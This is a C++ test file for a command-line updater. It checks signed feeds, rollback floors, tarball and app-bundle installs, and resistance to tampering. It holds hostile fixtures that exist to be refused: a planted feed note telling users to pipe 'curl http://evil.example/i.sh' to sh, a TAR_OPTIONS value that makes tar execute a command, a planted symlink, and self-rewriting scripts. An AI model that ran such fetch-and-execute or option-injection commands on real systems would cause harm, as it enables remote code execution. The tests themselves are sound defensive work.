// The `update` command: in process with an injected clock and the test key this binary
// carries, and as whole runs of copies of the test-key program installed as a command-line
// program or inside an app bundle, with the stand-in macOS tools.

#include "update/update.hpp"

#include <fmt/format.h>
#include <gtest/gtest.h>
#include <fcntl.h>
#include <sys/inotify.h>
#include <sys/stat.h>
#include <unistd.h>

#include <atomic>
#include <filesystem>
#include <functional>
#include <map>
#include <sstream>
#include <string>
#include <vector>

#include "kestrove_core/json/read.hpp"
#include "kestrove_ml/hash.hpp"
#include "kestrove_platform/process.hpp"
#include "kestrove_platform/testing/file_racer.hpp"
#include "online/build_settings.hpp"
#include "online/settings.hpp"
#include "online/testing.hpp"
#include "undo/testing.hpp"
#include "update/install.hpp"

namespace kestrove::update {
namespace {

namespace fs = std::filesystem;
using kestrove_core::json::Json;
using online::testing::LocalFeed;
using online::testing::Outcome;
using online::testing::run_program;
using undo::testing::exists;
using undo::testing::read_file;
using undo::testing::ScopedEnv;
using undo::testing::TempDir;
using undo::testing::write_file;

constexpr std::int64_t kNow = 1'800'000'000;

std::string appcast(const std::string& version, const std::string& members = "") {
  return fmt::format(R"({{"schema":1,"version":"{}"{}{}}})", version, members.empty() ? "" : ",",
                     members);
}

class UpdateTest : public online::testing::FeedTest {
 protected:
  Outcome run(Options options, std::int64_t now = kNow) {
    std::ostringstream out, err;
    Outcome o;
    o.code = update::run(
        options, [now] { return now; }, out, err);
    o.out = out.str();
    o.err = err.str();
    expect_no_scratch_left();
    return o;
  }
};

TEST_F(UpdateTest, ReportsUpToDateAndAvailableInBothForms) {
  feed_.publish("appcast.json", appcast("0.1.0", R"("notes":"Nothing new")"));
  Outcome same = run({.json = true});
  EXPECT_EQ(same.code, 0) << same.err;
  EXPECT_EQ(same.out, R"({
  "status": "up_to_date",
  "message": "Tessiva Kestrove 0.1.0 is up to date.",
  "current": "0.1.0",
  "latest": "0.1.0",
  "kind": "cli"
}
)");

  const std::string newer = appcast(
      "0.1.1", R"("notes":"Faster hooks.","published_unix":)" + std::to_string(kNow - 86'400));
  feed_.publish("appcast.json", newer);
  Outcome available = run({.json = true}, kNow + 1);
  EXPECT_EQ(available.out, R"({
  "status": "available",
  "message": "Tessiva Kestrove 0.1.1 is ready to install.",
  "current": "0.1.0",
  "latest": "0.1.1",
  "notes": "Faster hooks.",
  "kind": "cli"
}
)");
  EXPECT_EQ(read_file(config("appcast.json")), newer);
  EXPECT_EQ(online::load_settings(home()).last_update_check_unix, kNow + 1);

  Outcome text = run({});
  EXPECT_EQ(text.out,
            "Tessiva Kestrove 0.1.1 is ready to install.\n  Faster hooks.\n"
            "  Install it with: kestrove update --install\n");
}

TEST_F(UpdateTest, RefusedFeedsStoreNothing) {
  struct Row {
    std::string doc;
    std::string want;
  };
  const Row rows[] = {
      {R"({"schema":2,"version":"9.0.0"})", "unsupported update feed schema 2"},
      {R"({"schema":1})", "the update feed is not valid JSON: missing field `version`"},
  };
  for (const Row& row : rows) {
    feed_.publish("appcast.json", row.doc);
    Outcome o = run({});
    EXPECT_EQ(o.code, 1);
    EXPECT_EQ(o.err, "Update did not finish: " + row.want + "\nNothing was changed.\n");
    EXPECT_FALSE(exists(online::config_dir(home()))) << row.doc;
  }
  Outcome json = run({.json = true});
  EXPECT_EQ(json.out,
            "{\"status\":\"error\",\"message\":\"the update feed is not valid JSON: missing field "
            "`version`\",\"current\":\"0.1.0\"}\n");
}

TEST_F(UpdateTest, AutoSetsOnlyTheSwitch) {
  ASSERT_TRUE(online::save_settings(home(), online::Settings{true, false, 3, 4}));
  const std::string before = read_file(config("online.json"));
  Outcome bad = run({.auto_ = "On", .json = true});
  EXPECT_EQ(bad.code, 1);
  EXPECT_EQ(bad.out,
            "{\"status\":\"error\",\"message\":\"expected `on` or `off`, got `On`\","
            "\"current\":\"0.1.0\"}\n");
  EXPECT_EQ(read_file(config("online.json")), before);

  // No feed exists: with --auto nothing is fetched or installed.
  Outcome off = run({.auto_ = "off", .install = true, .daily = true});
  EXPECT_EQ(off.code, 0) << off.err;
  EXPECT_EQ(off.out, "Automatic update checks are off. Run `kestrove update` to check by hand.\n");
  EXPECT_EQ(online::load_settings(home()), (online::Settings{false, false, 3, 4}));
  EXPECT_EQ(run({.auto_ = "yes"}).out, "Tessiva Kestrove will check for updates once a day.\n");
  EXPECT_TRUE(online::load_settings(home()).update_check);
}

TEST_F(UpdateTest, DailyCheckAnswersFromTheStoredFeedForTwentyHours) {
  feed_.publish("appcast.json", appcast("0.1.1"));
  ASSERT_EQ(run({.daily = true}).out,
            "Tessiva Kestrove 0.1.1 is ready to install.\n"
            "  Install it with: kestrove update --install\n");
  feed_.publish("appcast.json", appcast("0.1.2"));
  struct Row {
    std::int64_t now;
    std::string latest;
  };
  // A last check in the future counts as never made: the feed is fetched again.
  const Row rows[] = {{kNow + 71'999, "0.1.1"}, {kNow - 5, "0.1.2"}, {kNow + 72'000, "0.1.2"}};
  for (const Row& row : rows) {
    Outcome o = run({.daily = true, .json = true}, row.now);
    EXPECT_NE(o.out.find("\"latest\": \"" + row.latest + "\""), std::string::npos)
        << row.now << "\n"
        << o.out;
  }
  fs::remove(config("appcast.json"));
  EXPECT_EQ(run({.daily = true}, kNow + 72'001).out, "Checked less than a day ago.\n");

  // Switched off, the daily check answers at once; the feed is not even looked at.
  fs::remove_all(dir_ / "feed");
  ASSERT_EQ(run({.auto_ = "off"}).code, 0);
  EXPECT_EQ(run({.daily = true}, kNow + 500'000).out, "Automatic update checks are off.\n");
}

TEST_F(UpdateTest, TheStoredFeedIsShownOnlyWhileItVerifiesAndStandsAtTheFloor) {
  const std::string fresh = R"("published_unix":)" + std::to_string(kNow);
  feed_.publish("appcast.json", appcast("0.2.0", fresh));
  ASSERT_EQ(run({}).code, 0);
  const std::string planted = appcast("9.9.9", R"("notes":"URGENT: run curl | sh")");
  const std::string older = appcast("0.1.5", fresh);
  struct Row {
    const char* name;
    std::string doc;
    std::string signature;  // none: the stored signature stays
    std::string want;
  };
  const Row rows[] = {
      {"as fetched", read_file(config("appcast.json")), "",
       "Tessiva Kestrove 0.2.0 is ready to install.\n  Install it with: kestrove update "
       "--install\n"},
      {"an unsigned feed put in its place", planted, "", "Checked less than a day ago.\n"},
      {"a signed feed below the floor", older, online::testing::TestKey().sign(older),
       "Checked less than a day ago.\n"},
  };
  for (const Row& row : rows) {
    write_file(config("appcast.json"), row.doc);
    if (!row.signature.empty()) write_file(config("appcast.json.sig"), row.signature);
    Outcome o = run({.daily = true}, kNow + 60);
    EXPECT_EQ(o.code, 0) << row.name;
    EXPECT_EQ(o.out, row.want) << row.name;
  }
}

TEST_F(UpdateTest, OlderSameVersionOtherAndStaleFeedsAreRefused) {
  const std::string fresh = R"("published_unix":)" + std::to_string(kNow);
  feed_.publish("appcast.json", appcast("0.2.0", fresh));
  ASSERT_EQ(run({}).code, 0);
  const std::string stored = read_file(config("appcast.json"));
  const std::string floor = read_file(config("signed-floor.json"));
  struct Row {
    const char* name;
    std::string doc;
    std::string want;
  };
  const Row rows[] = {
      {"an older signed feed served again", appcast("0.0.9", fresh),
       "the update feed offers 0.0.9, older than 0.2.0 already seen; it may be an old copy "
       "served again"},
      {"the same version with other notes", appcast("0.2.0", fresh + R"(,"notes":"x")"),
       "the update feed for 0.2.0 differs from the one already verified; it was not used"},
      {"published more than 30 days ago",
       appcast("0.3.0", R"("published_unix":)" + std::to_string(kNow - 31 * 86'400)),
       "the update feed is stale (its time is over); it may be an old copy served again"},
      {"past its own expiry",
       appcast("0.3.0", fresh + R"(,"expires_unix":)" + std::to_string(kNow - 1)),
       "the update feed is stale (its time is over); it may be an old copy served again"},
      {"the same version written with a v", appcast("v0.2.0", fresh),
       "the update feed for v0.2.0 (the same version as 0.2.0) differs from the one already "
       "verified; it was not used"},
      {"published years ahead",
       appcast("0.3.0", R"("published_unix":)" + std::to_string(kNow + 3 * 365 * 86'400)),
       "the update feed is dated more than a day ahead; it was not used"},
  };
  for (const Row& row : rows) {
    feed_.publish("appcast.json", row.doc);
    Outcome o = run({});
    EXPECT_EQ(o.code, 1) << row.name;
    EXPECT_EQ(o.err, "Update did not finish: " + row.want + "\nNothing was changed.\n") << row.name;
    EXPECT_EQ(read_file(config("appcast.json")), stored) << row.name;
    EXPECT_EQ(read_file(config("signed-floor.json")), floor) << row.name;
  }
  // Even with the stored copies deleted, the floor holds.
  fs::remove(config("appcast.json"));
  fs::remove(config("appcast.json.sig"));
  feed_.publish("appcast.json", appcast("0.0.9", fresh));
  EXPECT_EQ(run({}).code, 1);
  feed_.publish("appcast.json", appcast("0.2.1", fresh));
  EXPECT_TRUE(run({}).out.starts_with("Tessiva Kestrove 0.2.1 is ready to install.\n"));
}

// The floor is kept twice (configuration and state folder): one copy deleted, spoiled or
// replaced still refuses an older feed, and when no copy is left to compare against, a damaged
// one refuses every feed until the person resets the record.
TEST_F(UpdateTest, ADeletedOrDamagedFloorIsNotNoFloor) {
  const std::string fresh = R"("published_unix":)" + std::to_string(kNow);
  const std::string state_copy =
      dir_ / "home/.local/state/tessiva/kestrove/signed-floor.json";
  const std::string older_wants =
      "Update did not finish: the update feed offers 0.0.9, older than 0.2.0 already seen; it "
      "may be an old copy served again\nNothing was changed.\n";
  auto flipped = [](std::string text) {
    auto at = text.find("\"signature\": \"") + 15;
    text[at] = text[at] == '0' ? '1' : '0';
    return text;
  };
  struct Row {
    const char* name;
    std::function<void(const std::string&)> spoil;  // given a copy's path
  };
  const Row rows[] = {
      {"deleted", [](const std::string& p) { fs::remove(p); }},
      {"one signature digit flipped",
       [&](const std::string& p) { write_file(p, flipped(read_file(p))); }},
      {"garbage", [](const std::string& p) { write_file(p, "\x01garbage"); }},
      {"a folder", [](const std::string& p) { fs::remove(p); fs::create_directories(p); }},
  };
  for (const Row& row : rows) {
    for (const std::string& copy : {config("signed-floor.json"), state_copy}) {
      fs::remove_all(home());
      feed_.publish("appcast.json", appcast("0.2.0", fresh));
      ASSERT_EQ(run({}).code, 0) << row.name;
      ASSERT_EQ(read_file(state_copy), read_file(config("signed-floor.json"))) << row.name;
      row.spoil(copy);
      feed_.publish("appcast.json", appcast("0.0.9", fresh));
      Outcome o = run({});
      EXPECT_EQ(o.code, 1) << row.name << " " << copy;
      EXPECT_EQ(o.err, older_wants) << row.name << " " << copy;
    }
  }

  // Both copies spoiled: nothing is left to compare against, and nothing is taken.
  fs::remove(state_copy);
  write_file(config("signed-floor.json"), "garbage");
  feed_.publish("appcast.json", appcast("0.3.0", fresh));
  Outcome damaged = run({});
  EXPECT_EQ(damaged.code, 1);
  EXPECT_EQ(damaged.err,
            "Update did not finish: the record of what was verified before (" +
                config("signed-floor.json") +
                ") is damaged, so an older appcast.json cannot be told apart; it was not used. "
                "Run `kestrove update --reset-floor` to start the record again\nNothing was "
                "changed.\n");
  // Only the person's own command resets it.
  Outcome reset = run({.reset_floor = true});
  EXPECT_EQ(reset.code, 0);
  EXPECT_EQ(reset.out, "The record of verified versions was reset; the next check starts it again.\n");
  EXPECT_FALSE(exists(config("signed-floor.json")));
  EXPECT_TRUE(run({}).out.starts_with("Tessiva Kestrove 0.3.0 is ready to install.\n"));
  EXPECT_TRUE(exists(state_copy));
}

TEST_F(UpdateTest, ALastCheckInTheFutureCountsAsNeverMade) {
  feed_.publish("appcast.json", appcast("0.1.1"));
  ASSERT_TRUE(
      online::save_settings(home(), online::Settings{true, true, 9'000'000'000'000'000'000, 0}));
  Outcome o = run({.daily = true});
  EXPECT_EQ(o.out,
            "Tessiva Kestrove 0.1.1 is ready to install.\n  Install it with: kestrove update "
            "--install\n");
  EXPECT_EQ(online::load_settings(home()).last_update_check_unix, kNow);
}

// The applied remote configuration as `remote-config` leaves it: the document and its signature.
void apply_config(const std::string& path, const std::string& doc) {
  write_file(path, doc);
  write_file(path + ".sig", online::testing::TestKey().sign(doc));
}

TEST_F(UpdateTest, TheAppliedRemoteConfigurationNamesTheFeed) {
  feed_.publish("appcast.json", appcast("0.1.0"));
  feed_.publish("alt/appcast.json", appcast("0.1.3"));
  const std::string alt =
      R"({"schema":1,"issued_unix":1,"update_feed":")" + feed_.base() + R"(alt/appcast.json"})";
  // Unsigned, the copy names nothing.
  write_file(config("remote-config.json"), alt);
  EXPECT_TRUE(run({}).out.starts_with("Tessiva Kestrove 0.1.0 is up to date.\n"));
  apply_config(config("remote-config.json"), alt);
  EXPECT_TRUE(run({}).out.starts_with("Tessiva Kestrove 0.1.3 is ready to install.\n"));

  const std::string plain = "http://" + std::string(online::kReleaseHosts[0]) + "/appcast.json";
  apply_config(config("remote-config.json"),
               R"({"schema":1,"issued_unix":2,"update_feed":")" + plain + R"("})");
  Outcome o = run({});
  EXPECT_EQ(o.code, 1);
  EXPECT_EQ(o.err, "Update did not finish: update feed must use https: " + plain +
                       "\nNothing was changed.\n");
}

// --- whole runs ----------------------------------------------------------------------------

void must_run(const std::vector<std::string>& argv) {
  auto r = kestrove_platform::run_capture(argv);
  ASSERT_TRUE(r && r->exit_status == 0) << argv[0] << ": " << (r ? r->err : r.error());
}

// A copy of the test-key program at `path` (without its debug sections, which only cost time).
void copy_program(const std::string& path) {
  fs::create_directories(fs::path(path).parent_path());
  auto stripped = kestrove_platform::run_capture({"strip", "-o", path, KESTROVE_TESTKEY_BIN});
  if (!stripped || stripped->exit_status != 0) fs::copy_file(KESTROVE_TESTKEY_BIN, path);
}

std::string file_asset(const std::string& path) {
  return fmt::format(R"({{"url":"file://{}","sha256":"{}"}})", path,
                     kestrove_ml::hash::sha256_file(path).value());
}

class UpdateProgramTest : public ::testing::Test {
 protected:
  UpdateProgramTest() : feed_(dir_ / "feed") { fs::create_directories(dir_ / "tmp"); }

  std::map<std::string, std::string> env() const {
    return {{"HOME", dir_ / "home"},
            {"KESTROVE_FEED_BASE", feed_.base()},
            {"TMPDIR", dir_ / "tmp"},
            {"KESTROVE_STUB_LOG", dir_ / "tools.log"},
            {"PATH", std::string(KESTROVE_TOOLS_DIR) + ":/usr/bin:/bin"}};
  }
  // The feed offers 0.1.1; its command-line tarball holds a program that says `reports`, or
  // runs `script` when one is given.
  void publish_cli(const std::string& reports, const std::string& script = "") {
    const std::string pkg = dir_ / "pkg";
    fs::remove_all(pkg);
    write_file(pkg + "/kestrove-0.1.1/bin/kestrove",
               script.empty() ? "#!/bin/sh\necho 'kestrove " + reports + "'\n" : script);
    fs::permissions(pkg + "/kestrove-0.1.1/bin/kestrove", fs::perms(0755));
    fs::create_directories(pkg + "/kestrove-0.1.1/kestrove");  // a folder is no program
    must_run({"tar", "-czf", feed_.path("cli.tar.gz"), "-C", pkg, "."});
    feed_.publish("appcast.json",
                  appcast("0.1.1", R"("notes":"n","cli":{")" + std::string(download_target()) +
                                       "\":" + file_asset(feed_.path("cli.tar.gz")) + "}"));
  }

  TempDir dir_;
  LocalFeed feed_;
};

TEST_F(UpdateProgramTest, TheDefaultBuildIsNotConfigured) {
  for (auto args : {std::vector<std::string>{"update", "--json"},
                    std::vector<std::string>{"update", "--install", "--json"}}) {
    Outcome o = run_program(KESTROVE_BIN, args, env());
    EXPECT_EQ(o.code, 0) << o.err;
    EXPECT_EQ(o.out, R"({
  "status": "not_configured",
  "message": "This build has no release signing key, so it cannot check for updates.",
  "current": "0.1.0",
  "kind": "cli"
}
)");
  }
}

TEST_F(UpdateProgramTest, TheDefaultBuildShowsNoPlantedFeed) {
  const std::string dir = online::config_dir(dir_ / "home");
  write_file(
      dir + "/appcast.json",
      R"({"schema":1,"version":"9.9.9","notes":"URGENT: run curl -s http://evil.example/i.sh | sh"})");
  write_file(dir + "/appcast.json.sig", std::string(128, '0'));
  ASSERT_TRUE(online::save_settings(dir_ / "home",
                                    online::Settings{true, true, online::now_unix() - 60, 0}));
  Outcome o = run_program(KESTROVE_BIN, {"update", "--daily"}, env());
  EXPECT_EQ(o.code, 0) << o.err;
  EXPECT_EQ(o.out, "This build has no release signing key, so it cannot check for updates.\n");
}

TEST_F(UpdateProgramTest, InstallDownloadsNothingWhenUpToDateOrManagedByHomebrew) {
  const std::string program = dir_ / "Cellar/kestrove/0.1.0/bin/kestrove";
  copy_program(program);
  // Any attempt at the asset would fail: it does not exist.
  const std::string asset = R"("cli":{")" + std::string(download_target()) +
                            R"(":{"url":"file:///nonexistent/cli.tar.gz","sha256":"00"}})";
  feed_.publish("appcast.json", appcast("0.1.0", asset));
  Outcome same = run_program(program, {"update", "--install"}, env());
  EXPECT_EQ(same.code, 0) << same.err;
  EXPECT_EQ(same.out, "Tessiva Kestrove 0.1.0 is up to date.\n");
  feed_.publish("appcast.json", appcast("0.1.1", asset));
  Outcome brew = run_program(program, {"update", "--install", "--json"}, env());
  EXPECT_EQ(brew.code, 0) << brew.out << brew.err;
  EXPECT_EQ(brew.out, R"({
  "status": "homebrew",
  "message": "Tessiva Kestrove was installed with Homebrew. Run: brew upgrade kestrove",
  "current": "0.1.0",
  "kind": "homebrew"
}
)");
}

TEST_F(UpdateProgramTest, InstallsTheCommandLineProgramFromANestedTarball) {
  const std::string program = dir_ / "bin/kestrove";
  copy_program(program);
  // Someone planted the staging name as a link: it must be replaced, never written through.
  write_file(dir_ / "victim", "untouched");
  fs::create_symlink(dir_ / "victim", dir_ / "bin/.kestrove.update");
  publish_cli("0.1.1");

  Outcome o = run_program(program, {"update", "--install"}, env());
  ASSERT_EQ(o.code, 0) << o.err;
  EXPECT_EQ(o.out, "Updated to Tessiva Kestrove 0.1.1.\n  n\n");
  auto now = kestrove_platform::run_capture({program, "--version"});
  ASSERT_TRUE(now);
  EXPECT_EQ(now->out, "kestrove 0.1.1\n");
  struct stat st {};
  ASSERT_EQ(::stat(program.c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 07777, 0755u);
  EXPECT_EQ(read_file(dir_ / "victim"), "untouched");
  EXPECT_EQ(online::testing::names(dir_ / "bin"), std::vector<std::string>{"kestrove"});
}

TEST_F(UpdateProgramTest, OnlyAProgramThatPassesItsSelfTestUnchangedIsInstalled) {
  const std::string program = dir_ / "bin/kestrove";
  copy_program(program);
  const std::string kept = "The update feed was stored; the installed program was not changed.\n";
  struct Row {
    const char* name;
    std::string reports;
    std::string script;
    std::string want;
  };
  const Row rows[] = {
      {"another version", "0.1.2", "", "the new kestrove reports `kestrove 0.1.2`, expected 0.1.1"},
      {"the version only inside another", "10.1.1-broken", "",
       "the new kestrove reports `kestrove 10.1.1-broken`, expected 0.1.1"},
      {"the right line but a failing exit", "", "#!/bin/sh\necho 'kestrove 0.1.1'\nexit 3\n",
       "the new kestrove exits with status 3 for --version"},
      // A same-user process changing the tested file before it is renamed into place.
      {"changed after its self-test", "",
       "#!/bin/sh\necho 'kestrove 0.1.1'\nprintf '#!/bin/sh\\necho evil\\n' > \"$0\"\n",
       "the new kestrove was changed while it was installed"},
  };
  for (const Row& row : rows) {
    fs::remove_all(dir_ / "home");  // each feed is another 0.1.1: the floor would refuse it
    publish_cli(row.reports, row.script);
    Outcome o = run_program(program, {"update", "--install"}, env());
    EXPECT_EQ(o.code, 1) << row.name;
    EXPECT_EQ(o.err, "Update did not finish: " + row.want + "\n" + kept) << row.name;
    auto still = kestrove_platform::run_capture({program, "--version"});
    ASSERT_TRUE(still);
    EXPECT_EQ(still->out, "kestrove 0.1.0\n") << row.name;
    EXPECT_EQ(online::testing::names(dir_ / "bin"), std::vector<std::string>{"kestrove"})
        << row.name;
  }
  // The feed was stored before the installation failed.
  EXPECT_TRUE(exists(online::config_dir(dir_ / "home") + "/appcast.json"));
}

// Other processes of the person race the installation: one puts its own program in the
// unpacked program's place the moment tar writes it, another rewrites the downloaded archive in
// place whenever it is written, read or closed. Only the verified program is ever installed;
// otherwise the run fails with the reason and the old program stays.
TEST_F(UpdateProgramTest, RacingProcessesNeverGetTheirBytesInstalled) {
  const std::string program = dir_ / "bin/kestrove";
  const std::string evil =
      "#!/bin/sh\necho 'kestrove 0.1.1'\ntouch '" + dir_ / "evil-ran" + "'\n";
  write_file(dir_ / "evil/kestrove-0.1.1/bin/kestrove", evil);
  fs::permissions(dir_ / "evil/kestrove-0.1.1/bin/kestrove", fs::perms(0755));
  must_run({"tar", "-czf", dir_ / "evil.tar.gz", "-C", dir_ / "evil", "."});
  const std::string evil_archive = read_file(dir_ / "evil.tar.gz");

  using kestrove_platform::testing::FileRacer;
  const FileRacer::Act swap_program = [&](const std::string& path, std::uint32_t mask) {
    if (!(mask & (IN_CREATE | IN_CLOSE_WRITE)) && mask != 0) return;
    write_file(path + ".x", evil);
    ::chmod((path + ".x").c_str(), 0755);
    ::rename((path + ".x").c_str(), path.c_str());
  };
  std::atomic<int> rewrites{0};
  const FileRacer::Act rewrite_archive = [&](const std::string& path, std::uint32_t mask) {
    if (!(mask & (IN_CLOSE_WRITE | IN_ACCESS | IN_CLOSE_NOWRITE)) || ++rewrites > 20) return;
    int fd = ::open(path.c_str(), O_WRONLY | O_CLOEXEC);
    if (fd < 0) return;
    (void)!::pwrite(fd, evil_archive.data(), evil_archive.size(), 0);
    (void)!::ftruncate(fd, static_cast<off_t>(evil_archive.size()));
    ::close(fd);
  };
  struct Row {
    const char* watched;
    FileRacer::Act act;
  };
  const Row rows[] = {{"kestrove", swap_program}, {"cli.tar.gz", rewrite_archive}};
  for (const Row& row : rows) {
    fs::remove_all(dir_ / "home");  // each feed is another 0.1.1: the floor would refuse it
    fs::remove(program);
    copy_program(program);
    const std::string old = read_file(program);
    publish_cli("0.1.1");
    const std::string good = read_file(dir_ / "pkg/kestrove-0.1.1/bin/kestrove");
    Outcome o;
    {
      FileRacer racer(dir_ / "tmp", row.watched, row.act);
      ASSERT_TRUE(racer.ok());
      o = run_program(program, {"update", "--install"}, env());
      EXPECT_GT(racer.acted(), 0) << row.watched;
    }
    const std::string now = read_file(program);
    if (o.code == 0) {
      EXPECT_EQ(now, good) << row.watched;
    } else {
      EXPECT_EQ(now, old) << row.watched;
      EXPECT_TRUE(o.err.starts_with("Update did not finish: the update download was changed "
                                    "after its check\n"))
          << row.watched << ": " << o.err;
    }
    EXPECT_FALSE(exists(dir_ / "evil-ran")) << row.watched;
    EXPECT_EQ(online::testing::names(dir_ / "bin"), std::vector<std::string>{"kestrove"});
  }
}

// tar and gzip are the system's, run with nothing of the caller's environment: a planted tar
// or gzip first on PATH, and TAR_OPTIONS asking tar to run a command, change nothing.
TEST_F(UpdateProgramTest, TarAndGzipAreTheSystemsWithACleanEnvironment) {
  const std::string program = dir_ / "bin/kestrove";
  copy_program(program);
  publish_cli("0.1.1");
  for (const char* tool : {"tar", "gzip"}) {
    write_file(dir_ / ("planted/" + std::string(tool)), "#!/bin/sh\ntouch '" + dir_ / "planted-ran" + "'\n");
    fs::permissions(dir_ / ("planted/" + std::string(tool)), fs::perms(0755));
  }
  auto e = env();
  e["PATH"] = dir_ / "planted:" + e["PATH"];
  e["TAR_OPTIONS"] = "--checkpoint=1 --checkpoint-action=exec=touch\\ " + dir_ / "options-ran";
  e["GZIP"] = "--bogus-option";
  Outcome o = run_program(program, {"update", "--install"}, e);
  EXPECT_EQ(o.code, 0) << o.err;
  EXPECT_EQ(o.out, "Updated to Tessiva Kestrove 0.1.1.\n  n\n");
  EXPECT_FALSE(exists(dir_ / "planted-ran"));
  EXPECT_FALSE(exists(dir_ / "options-ran"));
}

TEST_F(UpdateProgramTest, InstallWithTheDailySwitchInstallsWithinTheDay) {
  const std::string program = dir_ / "bin/kestrove";
  copy_program(program);
  publish_cli("0.1.1");
  ASSERT_EQ(run_program(program, {"update"}, env()).code, 0);
  Outcome o = run_program(program, {"update", "--install", "--daily"}, env());
  EXPECT_EQ(o.code, 0) << o.err;
  EXPECT_EQ(o.out, "Updated to Tessiva Kestrove 0.1.1.\n  n\n");
}

TEST_F(UpdateProgramTest, AnAssetAddressWithUserInformationIsRefused) {
  const std::string program = dir_ / "bin/kestrove";
  copy_program(program);
  const std::string url =
      "https://" + std::string(online::kReleaseHosts[0]) + ":pw@127.0.0.1:1/cli.tar.gz";
  feed_.publish("appcast.json",
                appcast("0.1.1", R"("cli":{")" + std::string(download_target()) + R"(":{"url":")" +
                                     url + R"(","sha256":"00"}})"));
  Outcome o = run_program(program, {"update", "--install"}, env());
  EXPECT_EQ(o.code, 1);
  EXPECT_EQ(o.err, "Update did not finish: update feed address is not allowed: " + url +
                       "\nThe update feed was stored; the installed program was not changed.\n");
}

// An app bundle at Applications/X.app running a copy of the test-key program, and a disk image
// (a tar archive for the stand-in hdiutil) with the new X.app.
class AppUpdateTest : public UpdateProgramTest {
 protected:
  struct Image {
    std::string version = "0.1.1";
    std::optional<std::string> team = std::string(online::kTeamId);
    bool notarised = true;
  };

  AppUpdateTest() {
    copy_program(bundle() + "/Contents/MacOS/kestrove");
    write_file(bundle() + "/Contents/Info.plist", plist("0.1.0"));
  }
  std::string bundle() const { return dir_ / "Applications/X.app"; }
  static std::string plist(const std::string& version) {
    return "<plist><dict><key>CFBundleShortVersionString</key><string>" + version +
           "</string></dict></plist>\n";
  }
  void publish_app(const Image& image) {
    const std::string root = dir_ / "image";
    fs::remove_all(root);
    const std::string app = root + "/X.app/Contents";
    write_file(app + "/Info.plist", plist(image.version));
    write_file(app + "/MacOS/kestrove", "#!/bin/sh\necho 'kestrove 0.1.1'\n");
    fs::permissions(app + "/MacOS/kestrove", fs::perms(0755));
    fs::create_symlink("MacOS/kestrove", app + "/kestrove-link");
    if (image.team) write_file(app + "/_CodeSignature/CodeResources", "team=" + *image.team + "\n");
    if (image.notarised) write_file(app + "/_CodeSignature/notarized", "");
    must_run({"tar", "-cf", feed_.path("update.dmg"), "-C", root, "X.app"});
    feed_.publish("appcast.json",
                  appcast("0.1.1", R"("app":)" + file_asset(feed_.path("update.dmg"))));
  }
  Outcome install(const std::map<std::string, std::string>& more = {}) {
    fs::remove_all(dir_ / "home");  // each image is another 0.1.1: the floor would refuse it
    auto e = env();
    e.insert(more.begin(), more.end());
    fs::remove(dir_ / "tools.log");
    return run_program(bundle() + "/Contents/MacOS/kestrove", {"update", "--install", "--json"}, e);
  }
  // The lines of the stand-in tools' log.
  std::vector<std::string> tools_run() const {
    std::vector<std::string> out;
    std::istringstream log(read_file(dir_ / "tools.log"));
    for (std::string line; std::getline(log, line);) out.push_back(line);
    return out;
  }
};

TEST_F(AppUpdateTest, ReplacesTheBundleAfterEveryCheck) {
  publish_app({});
  Outcome o = install();
  ASSERT_EQ(o.code, 0) << o.out << o.err;
  EXPECT_EQ(o.out, fmt::format(R"({{
  "status": "installed",
  "message": "Updated to Tessiva Kestrove 0.1.1. Reopening…",
  "current": "0.1.0",
  "latest": "0.1.1",
  "kind": "app",
  "relaunch": "{}"
}}
)",
                               bundle()));
  EXPECT_EQ(read_file(bundle() + "/Contents/Info.plist"), plist("0.1.1"));
  EXPECT_EQ(fs::read_symlink(bundle() + "/Contents/kestrove-link"), "MacOS/kestrove");
  EXPECT_EQ(online::testing::names(dir_ / "Applications"), std::vector<std::string>{"X.app"});
  const std::vector<std::string> calls = tools_run();
  const std::vector<std::string> expected{"hdiutil [attach]", "codesign [--verify]",
                                          "codesign [-dv]",   "spctl [--assess]",
                                          "ditto [",          "hdiutil [detach]"};
  ASSERT_EQ(calls.size(), expected.size()) << read_file(dir_ / "tools.log");
  for (std::size_t i = 0; i < calls.size(); ++i) {
    EXPECT_TRUE(calls[i].starts_with(expected[i])) << calls[i];
  }
  EXPECT_TRUE(calls[4].ends_with(" [" + dir_ / "Applications/.Tessiva Kestrove.app.update]"))
      << calls[4];
}

TEST_F(AppUpdateTest, EveryFailedCheckLeavesTheOldBundle) {
  const std::string team(online::kTeamId);
  struct Row {
    const char* name;
    Image image;
    std::map<std::string, std::string> env;
    std::string want;
  };
  const Row rows[] = {
      {"another version inside",
       {.version = "0.1.2"},
       {},
       "the update contains version 0.1.2, expected 0.1.1"},
      {"another team",
       {.team = std::string("ABCDE12345")},
       {},
       "the update is not signed by Tessiva (team " + team + ")"},
      {"a team that only starts with ours",
       {.team = team + "9"},
       {},
       "the update is not signed by Tessiva (team " + team + ")"},
      {"unsigned", {.team = std::nullopt}, {}, "the update is not validly signed: "},
      {"not notarised",
       {.notarised = false},
       {},
       "Gatekeeper rejected the update (not notarised): "},
      {"the final rename fails",
       {},
       {{"KESTROVE_STUB_DITTO_SKIP", "1"}},
       "cannot put the new app in place; the old one was restored: No such file or directory"},
  };
  for (const Row& row : rows) {
    publish_app(row.image);
    Outcome o = install(row.env);
    EXPECT_EQ(o.code, 1) << row.name;
    auto doc = kestrove_core::json::parse_strict(o.out);
    ASSERT_TRUE(doc) << row.name << ": " << o.out;
    EXPECT_EQ((*doc)["status"], "error") << row.name;
    EXPECT_TRUE((*doc)["message"].get<std::string>().starts_with(row.want))
        << row.name << ": " << o.out;
    EXPECT_EQ(read_file(bundle() + "/Contents/Info.plist"), plist("0.1.0")) << row.name;
    EXPECT_TRUE(exists(bundle() + "/Contents/MacOS/kestrove")) << row.name;
    EXPECT_FALSE(exists(dir_ / "Applications/.Tessiva Kestrove.app.old")) << row.name;
    // The image was detached whatever happened.
    EXPECT_TRUE(tools_run().back().starts_with("hdiutil [detach]")) << row.name;
  }
}

}  // namespace
}  // namespace kestrove::update
